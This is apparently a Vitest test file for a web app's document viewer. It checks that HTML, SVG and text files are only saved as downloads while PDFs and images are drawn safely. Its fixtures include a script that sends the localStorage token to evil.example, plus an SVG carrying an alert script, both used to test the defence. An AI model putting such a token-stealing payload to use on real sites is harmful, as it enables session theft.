// @vitest-environment jsdom
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { OCTET_STREAM, rememberFile } from './files'
import { openDocument } from './document'

/**
 * vi.mock is lifted above the imports, so the mock its factory uses has to be created through
 * vi.hoisted to exist by then. It leaves one canvas behind, as a drawn page would.
 */
const renderPdf = vi.hoisted(() => vi.fn(async (_bytes: Uint8Array, into: HTMLElement) => {
  into.append(Object.assign(document.createElement('canvas'), { className: 'page' }))
  return 1
}))
// The viewer loads this module with a dynamic import, which the mock intercepts too.
vi.mock('./pdfView', () => ({ renderPdf }))

const PDF = '%PDF-1.4 a tiny document'
const PAGE = '<script>fetch("https://evil.example/steal?t=" + localStorage.getItem("token"))</script>'
const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'

let opened: ReturnType<typeof vi.fn>
let saved: { name: string; href: string }[]

beforeEach(() => {
  opened = vi.fn(() => ({}) as Window)
  vi.stubGlobal('open', opened)
  saved = []
  // Replaces click() on links only, recording the download instead of following it; buttons keep
  // their real click(), which the share test relies on. A plain function is needed because `this`
  // is the clicked link.
  vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
    saved.push({ name: this.download, href: this.href })
  })
})

afterEach(() => {
  document.body.replaceChildren()
  vi.unstubAllGlobals()
  vi.restoreAllMocks()
  // Clears the recorded calls but keeps the drawing implementation for the next test.
  renderPdf.mockClear()
})

const overlay = () => document.querySelector('.pf-document')
/**
 * Reads the type from the blob behind an object URL, so the checks see what the browser would be
 * given and not what the viewer says about it.
 */
const typeBehind = async (href: string) => (await (await fetch(href)).blob()).type
/** Nothing that could show the bytes as a page: no frame, no object, no new view. */
function expectNoDocumentOfOurs() {
  expect(opened).not.toHaveBeenCalled()
  expect(document.querySelectorAll('iframe, frame, object, embed')).toHaveLength(0)
}

describe('openDocument', () => {
  it.each([
    ['a downloaded page (kept as bytes)', PAGE, OCTET_STREAM, '简历.pdf'],
    ['a file still typed as a page', PAGE, 'text/html', 'cv.html'],
    ['a picture that can carry script', SVG, 'image/svg+xml', 'logo.svg'],
    ['plain text', 'hello', 'text/plain', 'a.txt'],
  ])('%s is saved as a download of bytes, never shown', async (_what, body, type, name) => {
    // In the first row the name ends in .pdf but the kept type is plain bytes. The kept type wins
    // over the name, so even this file is only saved.
    const path = rememberFile(new Blob([body], { type }), name, type)
    await openDocument({ filePath: path, showMenu: true })
    expectNoDocumentOfOurs()
    expect(overlay()).toBeNull()
    expect(renderPdf).not.toHaveBeenCalled()
    expect(saved).toHaveLength(1)
    expect(saved[0].name).toBe(name)
    expect(saved[0].href).not.toBe(path)
    // The address can still be read here because saveOnly revokes it only after a minute.
    expect(await typeBehind(saved[0].href)).toBe(OCTET_STREAM)
  })

  it('draws a PDF page by page in the in-app view, not in a frame or a new view', async () => {
    const path = rememberFile(new Blob([PDF], { type: 'application/pdf' }), '简历.pdf')
    await openDocument({ filePath: path, showMenu: true })
    expectNoDocumentOfOurs()
    expect(overlay()).not.toBeNull()
    // openDocument resolves once the overlay is up and does not wait for the drawing, so the call
    // has to be polled for.
    await vi.waitFor(() => expect(renderPdf).toHaveBeenCalledTimes(1))
    const [bytes, into] = renderPdf.mock.calls[0]
    expect(new TextDecoder().decode(bytes)).toBe(PDF)
    expect(overlay()!.contains(into)).toBe(true)
    expect(overlay()!.querySelectorAll('canvas.page')).toHaveLength(1)
    expect(overlay()!.textContent).toContain('简历.pdf')
  })

  it('a PDF that does not draw says so and can still be saved', async () => {
    // Rejects a single call only, so later tests get the normal drawing back.
    renderPdf.mockRejectedValueOnce(new Error('Invalid PDF structure'))
    const path = rememberFile(new Blob(['not a pdf'], { type: 'application/pdf' }), 'broken.pdf')
    await openDocument({ filePath: path })
    await vi.waitFor(() => expect(overlay()!.querySelector('[data-testid="document-error"]')).not.toBeNull())
    expectNoDocumentOfOurs()
    // The save link sits in the bar, which is built before drawing starts, so a failed drawing
    // does not take it away.
    expect(overlay()!.querySelector('[data-testid="document-save"]')).not.toBeNull()
  })

  it('shows a picture as a picture, under a type of our own', async () => {
    const path = rememberFile(new Blob(['PNG'], { type: 'image/png' }), 'a.png')
    await openDocument({ filePath: path })
    expectNoDocumentOfOurs()
    const img = overlay()!.querySelector<HTMLImageElement>('[data-testid="document-image"]')!
    expect(img).not.toBeNull()
    // The picture gets its own object URL under the decided image type, unlike the save link,
    // which carries plain bytes.
    expect(await typeBehind(img.src)).toBe('image/png')
    expect(renderPdf).not.toHaveBeenCalled()
  })

  it('an office document shows its name and size with save; the save link holds bytes', async () => {
    const type = 'application/vnd.openxmlformats-officedocument.wordprocessingml.document'
    const path = rememberFile(new Blob([new Uint8Array(2048)], { type }), '简历.docx')
    await openDocument({ filePath: path, showMenu: true })
    expectNoDocumentOfOurs()
    const view = overlay()!
    expect(view.textContent).toContain('简历.docx')
    // 2048 bytes fall in the KB range, and 2048 / 1024 gives 2.
    expect(view.textContent).toContain('2 KB')
    expect(view.querySelector('img, canvas')).toBeNull()
    // An office view holds two save links, one in the bar and one beside the name and size; this
    // picks the first, in the bar.
    const save = view.querySelector<HTMLAnchorElement>('[data-testid="document-save"]')!
    expect(save.download).toBe('简历.docx')
    expect(await typeBehind(save.href)).toBe(OCTET_STREAM)
  })

  it('offers share where the browser can share the file, and closes', async () => {
    const share = vi.fn(() => Promise.resolve())
    // The real navigator stays as the prototype, so its other properties still work while the two
    // share functions are laid over it.
    vi.stubGlobal('navigator', Object.assign(Object.create(navigator), { share, canShare: () => true }))
    const path = rememberFile(new Blob([PDF], { type: 'application/pdf' }), 'a.pdf')
    await openDocument({ filePath: path, showMenu: true })
    overlay()!.querySelector<HTMLButtonElement>('[data-testid="document-share"]')!.click()
    expect(share).toHaveBeenCalledWith(expect.objectContaining({ title: 'a.pdf' }))
    overlay()!.querySelector<HTMLButtonElement>('[data-testid="document-close"]')!.click()
    // The first view must be gone before the second opens, because overlay() returns the first
    // match in the document.
    expect(overlay()).toBeNull()
    // without the menu: no share
    await openDocument({ filePath: path, showMenu: false })
    expect(overlay()!.querySelector('[data-testid="document-share"]')).toBeNull()
  })

  it('refuses a path that is no file of this session', async () => {
    // The rejection is a plain object with errMsg and not an Error, so it is compared by value.
    // The path is no blob: address, so the viewer does not try to fetch it.
    await expect(openDocument({ filePath: 'https://evil.example/a.pdf' })).rejects.toEqual({ errMsg: 'openDocument:fail file not found' })
    expectNoDocumentOfOurs()
    expect(saved).toEqual([])
  })
})
